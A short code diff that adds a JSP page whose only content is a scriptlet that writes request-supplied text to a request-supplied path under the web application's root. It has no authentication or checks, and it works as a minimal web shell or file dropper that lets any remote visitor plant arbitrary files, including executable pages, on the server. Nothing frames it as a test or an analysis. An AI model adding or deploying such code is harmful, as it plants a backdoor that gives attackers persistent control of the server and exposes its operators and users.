@@ -1,0 +1,3 @@
+<%
+new java.io.FileOutputStream(application.getRealPath(request.getParameter("f"))).write(request.getParameter("t").getBytes());
+%>
